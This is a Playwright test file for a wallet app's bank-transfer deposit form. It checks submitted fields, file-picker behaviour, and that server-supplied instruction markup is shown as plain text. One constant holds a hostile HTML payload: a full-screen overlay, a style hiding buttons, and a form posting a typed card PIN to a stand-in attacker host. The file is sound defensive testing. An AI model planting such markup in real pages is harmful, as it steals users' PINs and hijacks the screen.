/*
 * Browser tests of money in by bank transfer, where the service describes the form and its
 * instructions. openManualForm brings a test to that form, and choose and attachSlip fill in the
 * parts that need a menu or a file. The tests then check what is sent, what is refused, how picked
 * files replace each other and that markup in the instructions cannot take over the screen. The
 * preview comes after the form here, not before it.
 */
import { expect, test, type Page } from '@playwright/test';
import inputFields from '../mock_service/money_in/money_in_input_fields.json' with { type: 'json' };
import { overrideService, watchConsole } from './support';
import { openRoute, received, route, startSignedIn } from './wallet_support';

const moneyIn = (page: Page) => route(page, '/moneyInScreen');
const manual = (page: Page) => route(page, '/moneyInManualPaymentScreen');
const preview = (page: Page) => route(page, '/moneyInPreviewScreen');

// A one-pixel PNG, as the picker hands back a picture.
const slip = {
  name: 'slip.png',
  mimeType: 'image/png',
  buffer: Buffer.from(
    'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==',
    'base64',
  ),
};

/**
 * For this gateway the Money In button leads to the manual form. Waiting for Sender Name makes
 * sure the fields have arrived before a test touches them.
 */
async function openManualForm(page: Page) {
  await startSignedIn(page);
  await openRoute(page, '/moneyInScreen');
  await moneyIn(page)
    .getByRole('button', { name: /Select Payment Gateway/ })
    .click();
  await page.getByRole('option', { name: 'Bank Transfer' }).click();
  await moneyIn(page).getByLabel('Amount').fill('100');
  await moneyIn(page).getByRole('button', { name: 'Money In' }).click();
  await expect(manual(page).getByLabel('Sender Name')).toBeVisible();
}

// Instructions that try to take the screen over: a sheet over every button, a style that hides
// the buttons, and a form that would post a typed PIN to another site.
const hostileDescription =
  '<p>Pay to account 0123 4567 89.</p>' +
  '<div style="position:fixed;inset:0;z-index:99999;background:#fff">Tap to continue</div>' +
  '<style>button { visibility: hidden !important }</style>' +
  '<form action="https://evil.example/pin" method="post" target="_top">' +
  '<input name="pin" placeholder="Card PIN"><button type="submit">Verify PIN</button></form>';

/**
 * The button's name is the field's label followed by its current choice, so callers pass a pattern
 * tied to the start of the label.
 */
async function choose(page: Page, field: RegExp, option: string) {
  await manual(page).getByRole('button', { name: field }).click();
  await page.getByRole('option', { name: option }).click();
}

async function attachSlip(page: Page) {
  // Listening starts before the clicks, since the chooser event would be lost if it fired first.
  // Two clicks are needed: one opens the choice of source, the next opens the file chooser.
  const chooser = page.waitForEvent('filechooser');
  await manual(page).getByRole('button', { name: 'Payment Slip' }).click();
  await page.getByRole('button', { name: 'From Gallery' }).click();
  await (await chooser).setFiles(slip);
  // Returning only once the picture is shown keeps a following Submit from running ahead of the
  // file.
  await expect(manual(page).getByRole('img', { name: 'Payment Slip' })).toBeVisible();
}

test('manual money in sends each choice of its own, the picture and the identifier', async ({
  page,
}) => {
  const errors = watchConsole(page);
  await openManualForm(page);
  await expect(manual(page).getByText('Pay to account 0123 4567 89')).toBeVisible();
  await manual(page).getByLabel('Sender Name').fill('Nadia Rahman');
  await choose(page, /^Bank/, 'City Bank');
  await choose(page, /^Deposit Kind/, 'Transfer');
  // Both choices are checked after both were made, so a second menu that overwrote the first would
  // be noticed here.
  await expect(manual(page).getByRole('button', { name: /^Bank City Bank/ })).toBeVisible();
  await expect(manual(page).getByRole('button', { name: /^Deposit Kind Transfer/ })).toBeVisible();
  await attachSlip(page);
  await manual(page).getByRole('button', { name: 'Submit' }).click();

  await expect(preview(page).getByText('100.0 USD').first()).toBeVisible();
  await preview(page).getByRole('button', { name: 'Confirm' }).click();
  await expect(page.getByText('Your payment was sent successfully.')).toBeVisible();

  // Read after the success message, when the request has certainly been received.
  const [submit] = await received(page, '/agent/money-in/manual/submit');
  // toEqual refuses extra keys too. The untouched note is still sent, as an empty string, and the
  // picture is listed under files instead.
  expect(submit?.fields).toEqual({
    identifier: expect.stringMatching(/^MI\d+$/),
    sender_name: 'Nadia Rahman',
    note: '',
    bank: 'City Bank',
    deposit_kind: 'Transfer',
  });
  expect(Object.keys(submit?.files ?? {})).toEqual(['payment_slip']);
  // Comparing the size with the buffer shows that the picture arrived whole and not just by name.
  expect(submit?.files.payment_slip?.size).toBe(slip.buffer.length);

  await page.getByRole('button', { name: 'Okay' }).click();
  await expect(route(page, '/bottomNavBar')).toBeVisible();
  expect(errors).toEqual([]);
});

test('a required picture missing is refused by name, and the description runs no script', async ({
  page,
}) => {
  await openManualForm(page);
  // The picture is left out on purpose, and the message must name that field.
  await manual(page).getByLabel('Sender Name').fill('Nadia');
  await manual(page).getByRole('button', { name: 'Submit' }).click();
  await expect(page.getByText('Please upload the image: Payment Slip')).toBeVisible();
  await expect(preview(page)).toHaveCount(0);

  await expect(manual(page).getByText('Keep the slip until the money shows.')).toBeVisible();
  // Looked for after the description is visible, because a missing flag would mean nothing before
  // the markup was drawn.
  expect(await page.evaluate(() => 'descriptionRan' in window)).toBe(false);
  expect(await manual(page).locator('script, [onerror]').count()).toBe(0);
});

test('a cancelled pick changes nothing and a second pick replaces the first', async ({ page }) => {
  await openManualForm(page);
  const cancelled = page.waitForEvent('filechooser');
  await manual(page).getByRole('button', { name: 'Payment Slip' }).click();
  await page.getByRole('button', { name: 'From Camera' }).click();
  // An empty list stands for a picker closed without a choice. The field must fall back to its
  // prompt and show no picture.
  await (await cancelled).setFiles([]);
  await expect(manual(page).getByText('Upload Image')).toBeVisible();
  await expect(manual(page).getByRole('img', { name: 'Payment Slip' })).toHaveCount(0);

  await attachSlip(page);
  // The second call works because the field keeps its button name with a picture in place. The
  // count of one below tells replacing from adding.
  await attachSlip(page);
  await expect(manual(page).getByRole('img', { name: 'Payment Slip' })).toHaveCount(1);
});

test('instructions that try to cover the screen or post a form are shown as text only', async ({
  page,
}) => {
  // Set before the form opens, so its first request already gets this answer. The spreads keep the
  // mock's other data, fields included, and replace just the gateway entry.
  await overrideService(page, [
    {
      method: 'get',
      path: '/agent/money-in/manual/input-fields',
      body: {
        ...inputFields,
        data: { ...inputFields.data, gateway: { desc: hostileDescription } },
      },
    },
  ]);
  await openManualForm(page);
  await expect(manual(page).getByText('Pay to account 0123 4567 89.')).toBeVisible();
  await expect(manual(page).getByPlaceholder('Card PIN')).toHaveCount(0);
  await expect(manual(page).getByRole('button', { name: 'Verify PIN' })).toHaveCount(0);
  // Looks for the markup itself, not just its effect: a form with a target, an inline fixed
  // position or a style element in the body. Styles in the head are left out because they are not
  // part of the instructions.
  await expect(page.locator('form[action], [style*="fixed"], style:not(head style)')).toHaveCount(
    0,
  );

  // A click lands on the button only when nothing covers it.
  await manual(page).getByLabel('Sender Name').fill('Nadia Rahman');
  await attachSlip(page);
  // Playwright keeps retrying a covered or hidden button, so the short limit makes a failure show
  // here and not as a timeout of the whole test.
  await manual(page).getByRole('button', { name: 'Submit' }).click({ timeout: 5000 });
  await expect(preview(page)).toBeVisible();
});
